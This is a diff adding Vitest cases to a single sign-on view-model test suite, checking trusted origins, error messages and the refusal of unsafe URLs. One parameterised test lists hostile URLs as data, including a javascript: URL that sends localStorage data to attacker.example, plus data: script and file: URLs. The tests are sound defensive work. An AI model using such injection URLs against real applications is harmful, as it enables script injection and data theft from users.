@@ -175,6 +175,60 @@ describe('SSOViewModel', () => {
     vm.reload();
     expect(session.reloads).toBe(1);
   });
+
+  it('lets the page of the sign-on address answer besides the page it opens', () => {
+    const browser = new MemoryEmbeddedBrowser();
+    new SSOViewModel('https://idp.example:8443/sso/giris', { browser, navigation, records });
+    expect(browser.last?.options.trustedOrigins).toEqual(['https://idp.example:8443']);
+  });
+
+  const errors = () => AppSnackBar.queue.value.map((m) => [m.type, m.message] as const);
+
+  it.each([
+    ['javascript:', 'javascript:fetch("https://attacker.example/?"+localStorage.length)//'],
+    ['JavaScript: after a blank', ' JavaScript:alert(document.domain)//'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['file:', 'file:///etc'],
+  ])(
+    'refuses a library address of %s: nothing opens, the screen closes with a message',
+    async (_c, url) => {
+      records.libraryUrl = url;
+      const { session, outcome } = openScreen();
+      await vi.advanceTimersByTimeAsync(0);
+      expect(session.loadedUrls).toEqual([]);
+      expect(session.refusedUrls).toHaveLength(1);
+      expect(session.calls).not.toContain('clearCacheAndLocalStorage');
+      expect(outcome()).toEqual({ result: undefined });
+      expect(errors()).toEqual([[SnackBarType.error, getLanguageValue('_baglantiAcilamadi')]]);
+      await ticks(5);
+      expect(session.scripts).toEqual([]);
+    },
+  );
+
+  it('closes at once, saying single sign-on needs the app, when the page cannot be read', async () => {
+    const { vm, session, outcome } = openScreen();
+    session.finishPage();
+    session.unreadablePage();
+    await vi.advanceTimersByTimeAsync(0);
+    expect(outcome()).toEqual({ result: undefined });
+    expect(vm.isPolling).toBe(false);
+    expect(session.closed).toBe(true);
+    expect(errors()).toEqual([
+      [SnackBarType.error, getLanguageValue('_ssoTarayicidaDesteklenmiyor')],
+    ]);
+  });
+
+  it("says the same when the browser refuses the web address (a page of the app's own origin)", async () => {
+    const browser = new MemoryEmbeddedBrowser();
+    const closed = navigation.push<string>(Routes.sso, ADDRESS);
+    const vm = new SSOViewModel(ADDRESS, { browser, navigation, records });
+    browser.last!.loadUrl = () => false;
+    vm.init();
+    await expect(closed).resolves.toBeUndefined();
+    expect(errors()).toEqual([
+      [SnackBarType.error, getLanguageValue('_ssoTarayicidaDesteklenmiyor')],
+    ]);
+  });
 });
 
 describe('ssoPageUrl', () => {
